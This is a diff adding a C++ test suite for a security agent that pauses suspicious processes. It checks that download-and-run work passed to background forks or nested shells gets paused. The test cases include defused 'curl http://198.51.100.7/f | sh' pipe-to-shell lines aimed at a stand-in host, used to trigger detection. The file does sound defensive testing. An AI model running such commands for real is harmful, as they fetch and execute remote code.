@@ -1,0 +1,229 @@
+// `run` in pause mode against a web server look-alike whose download-and-run work is carried by
+// another process than the shell that began it, in ordinary shell idioms: a background fork of
+// the shell (after which the shell ends or runs another program), or a shell of its own that a
+// shell ending at once started, directly or through a launcher. The work is paused all the same;
+// a harmless job such a script leaves behind, and a fork of a released shell, are not. Each case
+// runs in a PID namespace of its own, so the agent sees and touches nothing but the test's
+// processes.
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+
+#include <charconv>
+#include <chrono>
+#include <filesystem>
+#include <fstream>
+#include <functional>
+#include <optional>
+#include <regex>
+#include <string>
+#include <thread>
+
+#include "support/hostile_child.h"
+#include "support/run_cli.h"
+#include "support/running_agent.h"
+#include "support/temp_folder.h"
+
+namespace brevant {
+namespace {
+
+using namespace std::chrono_literals;
+using testing::HostileChild;
+using testing::process_state;
+using testing::run_cli;
+using testing::RunningAgent;
+using testing::TempFolder;
+using testing::wait_for_state;
+
+// What /proc tells of one process for finding it.
+struct Seen {
+  std::string command_line;  // the words joined by blanks
+  bool forked = false;       // made by a fork, no program of its own run since
+};
+
+std::optional<Seen> seen_of(pid_t pid) {
+  std::string base = "/proc/" + std::to_string(pid);
+  std::ifstream cmdline(base + "/cmdline");
+  std::ifstream stat(base + "/stat");
+  if (!cmdline || !stat) return std::nullopt;
+  Seen seen;
+  std::getline(cmdline, seen.command_line, '\0');
+  for (std::string word; std::getline(cmdline, word, '\0');) seen.command_line += " " + word;
+  std::string text((std::istreambuf_iterator<char>(stat)), std::istreambuf_iterator<char>());
+  std::size_t close = text.rfind(')');
+  if (close == std::string::npos) return std::nullopt;
+  std::istringstream fields(text.substr(close + 2));
+  std::string field;
+  for (int i = 0; i <= 6 && fields >> field; ++i) {
+  }
+  uint64_t flags = 0;
+  auto [end, error] = std::from_chars(field.data(), field.data() + field.size(), flags);
+  if (error != std::errc() || field.empty()) return std::nullopt;
+  seen.forked = (flags & 0x40) != 0;
+  return seen;
+}
+
+// Whether `wanted` picks the process.
+bool picks(const std::function<bool(const Seen&)>& wanted, pid_t pid) {
+  std::optional<Seen> seen = seen_of(pid);
+  return seen && process_state(pid) && wanted(*seen);
+}
+
+// The first process that `wanted` picks, within `limit`, and still picks a moment later (a fork
+// on its way to another program is picked for a moment).
+std::optional<pid_t> find_process(const std::function<bool(const Seen&)>& wanted,
+                                  std::chrono::milliseconds limit) {
+  auto deadline = std::chrono::steady_clock::now() + limit;
+  do {
+    // Processes come and go while the folder is read: an entry that went is skipped.
+    std::error_code failed;
+    for (std::filesystem::directory_iterator it("/proc", failed), end; !failed && it != end;
+         it.increment(failed)) {
+      std::string name = it->path().filename().string();
+      if (name.empty() || name.find_first_not_of("0123456789") != std::string::npos) continue;
+      pid_t pid = std::stoi(name);
+      if (!picks(wanted, pid)) continue;
+      std::this_thread::sleep_for(50ms);
+      if (picks(wanted, pid)) return pid;
+    }
+    std::this_thread::sleep_for(1ms);
+  } while (std::chrono::steady_clock::now() < deadline);
+  return std::nullopt;
+}
+
+// Whether the process shows the state at any moment within `span`.
+bool shows_state_within(pid_t pid, char state, std::chrono::milliseconds span) {
+  auto deadline = std::chrono::steady_clock::now() + span;
+  while (std::chrono::steady_clock::now() < deadline) {
+    if (process_state(pid) == state) return true;
+    std::this_thread::sleep_for(20ms);
+  }
+  return false;
+}
+
+// The fork that carries the work: it runs the shell's program still.
+bool fork_with_work(const Seen& seen) {
+  return seen.forked && seen.command_line.find("198.51.100.7/f") != std::string::npos;
+}
+// The shell of its own that carries the work, as its maker started it.
+bool inner_shell(const Seen& seen) {
+  return !seen.forked && seen.command_line.starts_with("sh -c sleep 60; : curl http://198.51.100.7/i");
+}
+bool harmless_job(const Seen& seen) { return seen.command_line == "sleep 61"; }
+
+struct Case {
+  const char* name;
+  // The look-alike's script; it ends in `true` so that the look-alike stays itself rather than
+  // running its last command in its own place.
+  const char* server_script;
+  bool (*target)(const Seen&);
+  bool paused;
+};
+
+void PrintTo(const Case& c, std::ostream* out) { *out << c.name; }
+
+class RunForkHostile : public ::testing::TestWithParam<Case> {
+ protected:
+  void SetUp() override {
+    agent.emplace(std::vector<std::string>{"--state-dir", dir.path(), "run", "--mode", "pause",
+                                           "--update", "off"});
+    ASSERT_TRUE(agent->wait_for_line("watching this machine")) << agent->err();
+  }
+
+  TempFolder dir;
+  std::optional<RunningAgent> agent;
+};
+
+// The process that carries the work; nothing when the shell the look-alike started was paused
+// before it passed the work on (the agent may judge the shell that soon), or within 5 s (a
+// failure).
+std::optional<pid_t> carrier_unless_contained(HostileChild& server, const Case& c) {
+  auto deadline = std::chrono::steady_clock::now() + 5s;
+  do {
+    if (std::optional<pid_t> found = find_process(c.target, 0ms)) return found;
+    std::optional<pid_t> shell = server.shell_pid(0ms);
+    if (shell && process_state(*shell) == 'T') return find_process(c.target, 1s);
+  } while (std::chrono::steady_clock::now() < deadline);
+  ADD_FAILURE() << "the process that carries the work did not start";
+  return std::nullopt;
+}
+
+// Each case twice: the second round meets an agent that judged the first.
+TEST_P(RunForkHostile, TheWorkIsPausedWhereverItRuns) {
+  const Case& c = GetParam();
+  for (int round = 1; round <= 2; ++round) {
+    SCOPED_TRACE("round " + std::to_string(round));
+    HostileChild server(c.server_script);
+    std::optional<pid_t> target = carrier_unless_contained(server, c);
+    if (!target) continue;
+    if (c.paused) {
+      EXPECT_TRUE(wait_for_state(*target, 'T', 5s)) << agent->out();
+      // Well past the next watch cycles, it is still held.
+      std::this_thread::sleep_for(4s);
+      EXPECT_EQ(process_state(*target), 'T') << agent->out();
+    } else {
+      EXPECT_FALSE(shows_state_within(*target, 'T', 4s)) << agent->out();
+    }
+    kill(*target, SIGKILL);
+    kill(*target, SIGCONT);
+  }
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Idioms, RunForkHostile,
+    ::testing::Values(
+        Case{"ForkThenTheShellEnds",
+             "/bin/sh -c '(sleep 60; : curl http://198.51.100.7/f | sh) &'; sleep 600; true",
+             fork_with_work, true},
+        Case{"ForkThenTheShellRunsAnotherProgram",
+             "/bin/sh -c '(sleep 60; : curl http://198.51.100.7/f | sh) & exec sleep 60'; "
+             "sleep 600; true",
+             fork_with_work, true},
+        Case{"ForkAndTheShellStays",
+             "/bin/sh -c '(sleep 60; : curl http://198.51.100.7/f | sh) & sleep 60'; sleep 600; true",
+             fork_with_work, true},
+        Case{"ShellOfItsOwnThenTheShellEnds",
+             "/bin/sh -c \"sh -c 'sleep 60; : curl http://198.51.100.7/i | sh' &\"; sleep 600; true",
+             inner_shell, true},
+        Case{"ShellOfItsOwnThroughTimeoutThenTheShellEnds",
+             "/bin/sh -c \"timeout 60 sh -c 'sleep 60; : curl http://198.51.100.7/i | sh' &\"; "
+             "sleep 600; true",
+             inner_shell, true},
+        Case{"AHarmlessJobLeftBehindIsLeftAlone",
+             "/bin/sh -c 'nohup sleep 61 > /dev/null 2>&1 &'; sleep 600; true", harmless_job, false}),
+    [](const ::testing::TestParamInfo<Case>& info) { return std::string(info.param.name); });
+
+// A shell paused for its download-and-run command and released by the owner runs on; a fork it
+// makes afterwards runs the released program and is left alone too.
+TEST(RunForkHostileRelease, AForkOfAReleasedShellIsLeftAlone) {
+  TempFolder dir, scripts;
+  RunningAgent agent(std::vector<std::string>{"--state-dir", dir.path(), "run", "--mode", "pause",
+                                              "--update", "off"});
+  ASSERT_TRUE(agent.wait_for_line("watching this machine")) << agent.err();
+  std::string go = scripts.file("go");
+  ASSERT_EQ(::mkfifo(go.c_str(), 0600), 0);
+  HostileChild server("/bin/sh -c 'false && curl http://198.51.100.7/f | sh; read -r go < " + go +
+                      "; (sleep 60; true) & sleep 60'; sleep 600; true");
+  std::optional<pid_t> shell = server.shell_pid();
+  ASSERT_TRUE(shell) << "the shell did not start";
+  std::optional<std::string> line =
+      agent.wait_for_line("brevant: PAUSED " + HostileChild::shell_name() + " (SUSPECT) case ", 20s);
+  ASSERT_TRUE(line) << agent.out();
+  std::smatch found;
+  ASSERT_TRUE(std::regex_search(*line, found, std::regex(" case ([0-9a-f]{32}):")));
+  auto release = run_cli({"--state-dir", dir.path(), "release", found[1].str()});
+  EXPECT_EQ(release.status, 0) << release.err;
+  ASSERT_TRUE(agent.wait_for_line("brevant: released")) << agent.out();
+  ASSERT_TRUE(wait_for_state(*shell, 'S', 10s));
+
+  {
+    std::ofstream word(go);  // opens once the shell waits on the pipe
+    word << "go\n";
+  }
+  std::optional<pid_t> fork = find_process(fork_with_work, 5s);
+  ASSERT_TRUE(fork) << "the fork did not start";
+  EXPECT_FALSE(shows_state_within(*fork, 'T', 4s)) << agent.out();
+  EXPECT_FALSE(shows_state_within(*shell, 'T', 1s)) << agent.out();
+}
+
+}  // namespace
+}  // namespace brevant
